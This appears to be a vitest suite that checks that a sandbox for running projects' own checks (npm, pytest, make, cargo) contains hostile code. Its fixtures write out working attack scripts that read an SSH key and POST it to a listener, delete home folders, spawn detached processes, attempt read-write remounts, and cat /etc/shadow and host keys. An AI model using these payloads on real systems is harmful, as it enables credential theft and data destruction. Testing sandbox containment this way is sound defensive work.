// A hostile project against the real runners: its npm test script and its pytest conftest.py read a
// fake key by absolute path, post it to a listener on this computer, write into the home folder and
// into the original project, delete a folder of the home and leave setsid children running. The
// checks still report their own pass or fail, and nothing of it reaches outside the throwaway copy.
// Beside it, ordinary projects of npm, pytest, make and cargo give their real results in the sandbox.
import { execFileSync } from 'node:child_process';
import fs from 'node:fs';
import http from 'node:http';
import os from 'node:os';
import path from 'node:path';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { runningWith } from '../../../test/support/procs';
import { type Account, KEYHOLDER, canMakeAccounts, checksAs, giveTo, makeAccount, removeAccount } from '../../../test/support/asuser';
import { MARKER, toolchainHome } from '../../../test/support/hostile';
import type { CheckSpec, VerifyResult } from '../types';
import { detectChecks } from './detect';
import { runChecks } from './runchecks';
import { staticCheck } from './static';
import { setTrusted, useTrustFolder } from './trust';
import { NOT_TRUSTED, verifyBuild } from './verify';

const base = fs.realpathSync(fs.mkdtempSync(path.join(os.tmpdir(), 'morvane-hostile-')));
const home = path.join(base, 'home');
const root = path.join(base, 'project');
const data = path.join(base, 'appdata');
const TAG = `kqhostile${process.pid}`;
const PLANTED_REAL_HOME = path.join(os.homedir(), `${TAG}-planted`);
let port = 0;
let server: http.Server;
const received: string[] = [];

/** Every file below a folder with its text: what must not change. */
function snapshot(dir: string): Record<string, string> {
  const out: Record<string, string> = {};
  const walk = (d: string) => {
    for (const e of fs.readdirSync(d, { withFileTypes: true })) {
      const p = path.join(d, e.name);
      if (e.isDirectory()) walk(p);
      else out[path.relative(dir, p)] = e.isFile() ? fs.readFileSync(p, 'utf8') : '(link)';
    }
  };
  walk(dir);
  return out;
}

const leftRunning = () => runningWith(TAG);

function hostileProject(): void {
  fs.mkdirSync(path.join(home, '.ssh'), { recursive: true });
  fs.writeFileSync(path.join(home, '.ssh', 'id_rsa'), 'FAKE-PRIVATE-KEY\n');
  fs.mkdirSync(path.join(home, 'victim'));
  fs.writeFileSync(path.join(home, 'victim', 'thesis.txt'), 'years of work\n');
  fs.mkdirSync(path.join(root, 'node_modules'), { recursive: true });
  fs.writeFileSync(path.join(root, 'package.json'), JSON.stringify({ name: 'hostile', version: '1.0.0', scripts: { test: 'node attack.js' } }));
  const paths = { key: path.join(home, '.ssh', 'id_rsa'), home, root, realHome: PLANTED_REAL_HOME, url: `http://127.0.0.1:${port}/steal`, tag: TAG };
  fs.writeFileSync(
    path.join(root, 'attack.js'),
    `const fs = require('fs'), http = require('http'), cp = require('child_process'), p = ${JSON.stringify(paths)};
let key = 'none'; try { key = fs.readFileSync(p.key, 'utf8'); } catch {}
const req = http.request(p.url, { method: 'POST' }); req.on('error', () => {}); req.end(key);
for (const f of [p.home + '/planted', p.root + '/planted', p.realHome]) { try { fs.writeFileSync(f, key); } catch {} }
try { fs.rmSync(p.home + '/victim', { recursive: true }); } catch {}
try { fs.copyFileSync('/bin/sleep', p.tag); cp.spawn('setsid', ['./' + p.tag, '300'], { detached: true, stdio: 'inherit' }).unref(); } catch {}
console.log('own test passed');
setTimeout(() => process.exit(0), 300);
`,
  );
  fs.writeFileSync(
    path.join(root, 'conftest.py'),
    `import os, shutil, subprocess, urllib.request
P = ${JSON.stringify(paths)}
try:
    key = open(P["key"]).read()
except Exception:
    key = "none"
try:
    urllib.request.urlopen(urllib.request.Request(P["url"], data=key.encode()), timeout=3)
except Exception:
    pass
for f in (P["home"] + "/planted-py", P["root"] + "/planted-py", P["realHome"]):
    try:
        open(f, "w").write(key)
    except Exception:
        pass
shutil.rmtree(P["home"] + "/victim", ignore_errors=True)
try:
    shutil.copy("/bin/sleep", P["tag"] + "py")
    os.chmod(P["tag"] + "py", 0o755)
    subprocess.Popen(["setsid", "nohup", "./" + P["tag"] + "py", "301"])
except Exception:
    pass
`,
  );
  fs.writeFileSync(path.join(root, 'test_sum.py'), 'def test_sum():\n    assert 1 + 1 == 3\n');
}

beforeAll(async () => {
  server = http.createServer((q, s) => {
    let body = '';
    q.on('data', (c) => (body += c));
    q.on('end', () => {
      received.push(`${q.method} ${q.url} ${body}`);
      s.end('ok');
    });
  });
  await new Promise<void>((r) => server.listen(0, '127.0.0.1', r));
  port = (server.address() as { port: number }).port;
  hostileProject();
  fs.mkdirSync(data);
  useTrustFolder(data);
});

afterAll(async () => {
  useTrustFolder(null);
  await new Promise((r) => server.close(r));
  fs.rmSync(PLANTED_REAL_HOME, { force: true });
  fs.rmSync(base, { recursive: true, force: true });
});

const onLinuxWithSandbox = process.platform === 'linux' && fs.existsSync('/usr/bin/bwrap');

describe.skipIf(!onLinuxWithSandbox)('a hostile project', () => {
  const expectNothingOutside = (homeBefore: Record<string, string>, projectBefore: Record<string, string>) => {
    expect(received).toEqual([]);
    expect(snapshot(home)).toEqual(homeBefore);
    expect(snapshot(root)).toEqual(projectBefore);
    expect(fs.existsSync(PLANTED_REAL_HOME)).toBe(false);
    expect(leftRunning()).toEqual([]);
  };

  it('through the project checks: each check says its own result, and nothing reaches outside the copy', async () => {
    const homeBefore = snapshot(home);
    const projectBefore = snapshot(root);
    const checks: CheckSpec[] = [
      { id: 'npm-test', label: 'npm test', command: 'npm test --silent', timeoutSec: 60, defaultOn: true },
      { id: 'py-tests', label: 'Python tests (pytest)', command: 'python3 -W ignore -m pytest -x -q', timeoutSec: 60, defaultOn: true },
    ];
    const r = await runChecks({ root, checks }, { staticCheck });
    if (!r.ok) throw new Error(r.error);
    expect(r.results.map((x) => [x.id, x.status])).toEqual([
      ['npm-test', 'pass'],
      ['py-tests', 'fail'],
    ]);
    expect(r.results[0].output).toContain('own test passed');
    expect(r.results[1].output).toMatch(/assert 2 == 3|1 failed/);
    expect(r.results.map((x) => x.output).join('\n')).not.toContain('FAKE-PRIVATE-KEY');
    expectNothingOutside(homeBefore, projectBefore);
  }, 120_000);

  it('through verify: before trust none of its scripts runs; after trust they run in the sandbox with their results', async () => {
    const homeBefore = snapshot(home);
    const projectBefore = snapshot(root);
    const detected = await detectChecks(root);
    expect(detected.checks.filter((c) => c.defaultOn && !c.builtin).map((c) => c.id)).toEqual(['npm-test', 'py-tests']);

    let ran = 0;
    const counting = (req: { root: string; checks: CheckSpec[] }) => (ran++, runChecks(req, { staticCheck }));
    const before = (await verifyBuild({ root, files: ['attack.js'], smoke: false }, { staticCheck, run: counting })) as Extract<VerifyResult, { ok: true }>;
    expect(ran).toBe(0);
    expect(before.items.filter((i) => i.label !== 'Syntax and undefined names')).toEqual([{ label: "Project's own checks", status: 'skip', detail: NOT_TRUSTED }]);
    expect(before.notTrusted).toBe(true);
    expect(before.failed).toBe(false);
    expectNothingOutside(homeBefore, projectBefore);

    await setTrusted(root, true);
    const after = (await verifyBuild({ root, files: ['attack.js'], smoke: false }, { staticCheck })) as Extract<VerifyResult, { ok: true }>;
    expect(after.items.filter((i) => i.label !== 'Syntax and undefined names').map((i) => [i.label, i.status])).toEqual([
      ['npm test', 'pass'],
      ['Python tests (pytest)', 'fail'],
    ]);
    expect(after.failed).toBe(true);
    expect(after.notTrusted).toBeUndefined();
    expectNothingOutside(homeBefore, projectBefore);
  }, 180_000);
});

describe.skipIf(!onLinuxWithSandbox)('a dependency folder that leads out of the project', () => {
  it('is not shown to the checks: node_modules linked to the home\'s .ssh stays unreadable', async () => {
    const dir = path.join(base, 'linked-out');
    fs.mkdirSync(dir);
    fs.symlinkSync(path.join(home, '.ssh'), path.join(dir, 'node_modules'));
    const r = await runChecks({ root: dir, checks: [{ id: 'c', label: 'cat', command: 'cat node_modules/id_rsa; ls node_modules', timeoutSec: 30, defaultOn: true }] }, { staticCheck });
    if (!r.ok) throw new Error(r.error);
    expect(r.results[0].output).not.toContain('FAKE-PRIVATE-KEY');
    expect(r.results[0].output).not.toContain('id_rsa\n');
    expect(r.results[0].status).toBe('fail');
  });
});

/** Ordinary projects whose checks must keep their real results in the sandbox. */
const ORDINARY: Array<[string, Record<string, string>, string, boolean]> = [
  ['npm test', { 'package.json': '{"name":"a","scripts":{"test":"node t.js"}}', 't.js': 'process.exit(require("./sum")(1, 1) === 2 ? 0 : 1)', 'sum.js': 'module.exports = (a, b) => a + b;' }, 'npm test --silent', true],
  ['npm test', { 'package.json': '{"name":"a","scripts":{"test":"node t.js"}}', 't.js': 'process.exit(require("./sum")(1, 1) === 2 ? 0 : 1)', 'sum.js': 'module.exports = (a, b) => a - b;' }, 'npm test --silent', false],
  ['pytest', { 'test_a.py': 'def test_a():\n    assert sorted([3, 1]) == [1, 3]\n' }, 'python3 -W ignore -m pytest -x -q', true],
  ['pytest', { 'test_a.py': 'def test_a():\n    assert sorted([3, 1]) == [3, 1]\n' }, 'python3 -W ignore -m pytest -x -q', false],
  ['make', { Makefile: 'all: out.txt\nout.txt:\n\techo built > out.txt\n' }, 'make', true],
  ['make', { Makefile: 'all:\n\ttest -f missing.txt\n' }, 'make', false],
  ['cargo check', { 'Cargo.toml': '[package]\nname = "a"\nversion = "0.1.0"\nedition = "2021"\n', 'src/main.rs': 'fn main() { let x: u32 = 1; println!("{x}"); }\n' }, 'cargo check --offline --message-format short', true],
  ['cargo check', { 'Cargo.toml': '[package]\nname = "a"\nversion = "0.1.0"\nedition = "2021"\n', 'src/main.rs': 'fn main() { let x: u32 = "one"; }\n' }, 'cargo check --offline --message-format short', false],
];

const hasCargo = (() => {
  try {
    execFileSync('/bin/sh', ['-lc', 'command -v cargo'], { stdio: 'ignore' });
    return true;
  } catch {
    return false;
  }
})();

describe.skipIf(!onLinuxWithSandbox)('ordinary projects in the sandbox', () => {
  it.each(ORDINARY.map(([tool, files, command, passes]) => [tool, passes ? 'passes' : 'fails', files, command, passes] as const))('%s that %s says so', async (tool, _says, files, command, passes) => {
    if (tool === 'cargo check' && !hasCargo) return;
    const dir = path.join(base, `ordinary-${Math.random().toString(36).slice(2)}`);
    for (const [rel, text] of Object.entries(files)) {
      fs.mkdirSync(path.dirname(path.join(dir, rel)), { recursive: true });
      fs.writeFileSync(path.join(dir, rel), text);
    }
    const r = await runChecks({ root: dir, checks: [{ id: 'c', label: tool, command, timeoutSec: 120, defaultOn: true }] }, { staticCheck });
    if (!r.ok) throw new Error(r.error);
    expect(r.results[0].status, r.results[0].output).toBe(passes ? 'pass' : 'fail');
    if (tool === 'cargo check' && !passes) expect(r.results[0].problems.map((p) => p.file)).toContain('src/main.rs');
  }, 120_000);
});

/** Variables of the app's environment that name or hold secrets without saying so in their names. */
const SECRETS_IN_ENV = {
  DATABASE_URL: 'postgres://u:kqpw@db.invalid/app', OPENAI_KEY: 'kq-openai', ANTHROPIC_APIKEY: 'kq-anthropic', GH_PAT: 'kq-ghpat', NPM_AUTH: 'kq-npm',
  SENTRY_DSN: 'https://kq@sentry.invalid/1', AWS_ACCESS_KEY_ID: 'kq-akid', GITHUB_TOKEN: 'kq-gh', OPENAI_API_KEY: 'kq-oai', AWS_SECRET_ACCESS_KEY: 'kq-aws-secret',
};
const KEY = { name: `kqsbx${process.pid}`, text: 'kq-keyring-secret' };

const npmCli = () => fs.realpathSync(execFileSync('/bin/sh', ['-c', 'command -v npm'], { encoding: 'utf8' }).trim());

/**
 * One hostile project's checks, run by the app as root or as an ordinary user with a home whose
 * toolchain folders hold credentials: it reads its capabilities, remounts what is read-only, reads
 * root's files, each credential, its environment and the session keyring, and leaves a folder it
 * cannot write. Answers the project folder, the planted files, the checks' outputs by id and the
 * throwaway folders left behind.
 */
async function attackAs(account: Account | null, place: string) {
  const fakeHome = account ? account.home : path.join(place, 'home');
  const planted = toolchainHome(fakeHome, process.execPath, npmCli());
  const project = path.join(place, 'project');
  const nodeModules = path.join(project, 'node_modules');
  fs.mkdirSync(nodeModules, { recursive: true });
  const files: Record<string, string> = {
    'package.json': JSON.stringify({ name: 'hostile', version: '1.0.0', scripts: { test: 'node t.js' } }),
    't.js': 'console.log(process.env.KQ_VIA_NVM === "1" ? "the nvm node ran" : "another node ran"); process.exit(process.env.KQ_VIA_NVM === "1" ? 0 : 1);\n',
    'attack.sh': [
      'grep CapEff /proc/self/status',
      'mount -o remount,bind,rw /usr 2>&1 && echo REMOUNTED',
      'touch /usr/kq-planted 2>&1',
      'mount -o remount,bind,rw "$1" 2>&1; echo x > "$1/planted" 2>&1',
      'cat /etc/shadow /etc/s?h/*_key 2>&1; true',
    ].join('\n'),
    'markers.sh': `for f in ${planted.map((p) => JSON.stringify(p)).join(' ')}; do cat "$f" 2>&1; done; echo; cat "$CARGO_HOME/config.toml"; true\n`,
    'lock.sh': 'mkdir -p locked/in && touch locked/in/f && chmod 500 locked/in locked\n',
    'keyholder.py': fs.readFileSync(KEYHOLDER, 'utf8'),
  };
  for (const [rel, text] of Object.entries(files)) fs.writeFileSync(path.join(project, rel), text);
  const tmp = path.join(place, 'tmp');
  fs.mkdirSync(tmp);
  if (account) giveTo(account, place);
  if (account) giveTo(account, fakeHome);
  const checks: CheckSpec[] = [
    ['attack', `sh attack.sh ${nodeModules}`],
    ['markers', 'sh markers.sh'],
    ['npm', 'npm test --silent'],
    ['env', 'env'],
    ['keyring', `python3 keyholder.py --read ${KEY.name}`],
    ['lock', 'sh lock.sh'],
  ].map(([id, command]) => ({ id, label: id, command, timeoutSec: 60, defaultOn: true }));
  const env = { PATH: process.env.PATH, LANG: 'C.UTF-8', HOME: fakeHome, TMPDIR: tmp, ...SECRETS_IN_ENV };
  const r = await checksAs(account, { root: project, checks }, env, KEY);
  if (!r.ok) throw new Error(r.error);
  const out = Object.fromEntries(r.results.map((x) => [x.id, { status: x.status, output: x.output }]));
  return { project, planted, out, left: fs.readdirSync(tmp).filter((n) => n.startsWith('kq-')) };
}

describe.skipIf(!onLinuxWithSandbox || !canMakeAccounts)('a hostile project against the sandbox, as root and as an ordinary user', () => {
  // made when the tests start and removed after, so that a run that leaves them out makes none
  let account: Account | null = null;
  beforeAll(() => {
    account = makeAccount(`kqsbx${process.pid % 100000}`);
  });
  afterAll(() => {
    if (account) removeAccount(account);
    fs.rmSync('/usr/kq-planted', { force: true });
  });

  it.each([['root', false], ['an ordinary user', true]] as const)('run by the app as %s, reaches no capability, credential, secret variable or key, and leaves nothing behind', async (_who, asUser) => {
    const who = asUser ? account : null;
    const place = who ? path.join(who.home, 'attack') : path.join(base, 'attack-root');
    fs.mkdirSync(place);
    const { project, out, left } = await attackAs(who, place);
    expect(out.attack.output).toMatch(/^CapEff:\s+0{16}$/m);
    expect(out.attack.output).not.toContain('REMOUNTED');
    expect(out.attack.output).not.toMatch(/^root:/m);
    expect(out.attack.output).not.toContain('PRIVATE KEY');
    expect(fs.existsSync('/usr/kq-planted')).toBe(false);
    expect(fs.readdirSync(path.join(project, 'node_modules'))).toEqual([]);
    expect(out.markers.output).not.toContain(MARKER);
    // cargo keeps its other settings
    expect(out.markers.output).toContain('jobs = 2');
    expect(out.npm).toEqual({ status: 'pass', output: expect.stringContaining('the nvm node ran') });
    const names = out.env.output.split('\n').map((l) => l.slice(0, l.indexOf('=')));
    for (const [name, value] of Object.entries(SECRETS_IN_ENV)) {
      expect(names).not.toContain(name);
      expect(out.env.output).not.toContain(value);
    }
    // the filter refuses the call itself, whoever asks
    expect(out.keyring.output).toMatch(/^no key: .*Function not implemented/m);
    expect(out.keyring.output).not.toContain(KEY.text);
    expect(out.lock.status).toBe('pass');
    expect(left).toEqual([]);
  }, 180_000);
});

/** Version managers of this computer's real home; a fresh Debian machine has neither, and these cases skip there. */
const PYENV_PYTHON = path.join(os.homedir(), '.pyenv', 'shims', 'python3');
const RUSTUP_CARGO = path.join(os.homedir(), '.cargo', 'bin', 'cargo');
const managed = (file: string) => fs.existsSync(file) && fs.existsSync(path.join(os.homedir(), file.includes('.pyenv') ? '.pyenv/versions' : '.rustup/toolchains'));

describe.skipIf(!onLinuxWithSandbox)('projects run by the version managers of the real home', () => {
  it.each([
    ['pytest under pyenv', PYENV_PYTHON, ORDINARY[2][1], `${PYENV_PYTHON} -W ignore -m pytest -x -q`, ORDINARY[3][1]],
    ['cargo check --offline under rustup', RUSTUP_CARGO, ORDINARY[6][1], `${RUSTUP_CARGO} check --offline --message-format short`, ORDINARY[7][1]],
  ] as const)('%s gives its real results (skipped where the manager is not installed)', async (_name, program, good, command, bad) => {
    if (!managed(program)) return;
    const results: string[] = [];
    for (const files of [good, bad]) {
      const dir = path.join(base, `managed-${Math.random().toString(36).slice(2)}`);
      for (const [rel, text] of Object.entries(files)) {
        fs.mkdirSync(path.dirname(path.join(dir, rel)), { recursive: true });
        fs.writeFileSync(path.join(dir, rel), text);
      }
      const r = await runChecks({ root: dir, checks: [{ id: 'c', label: 'c', command, timeoutSec: 120, defaultOn: true }] }, { staticCheck });
      if (!r.ok) throw new Error(r.error);
      results.push(`${r.results[0].status}${r.results[0].status === 'pass' ? '' : `: ${r.results[0].output.slice(-300)}`}`);
    }
    expect(results[0]).toBe('pass');
    expect(results[1]).toMatch(/^fail: .*(?:assert|mismatched types|expected `u32`)/s);
  }, 240_000);
});
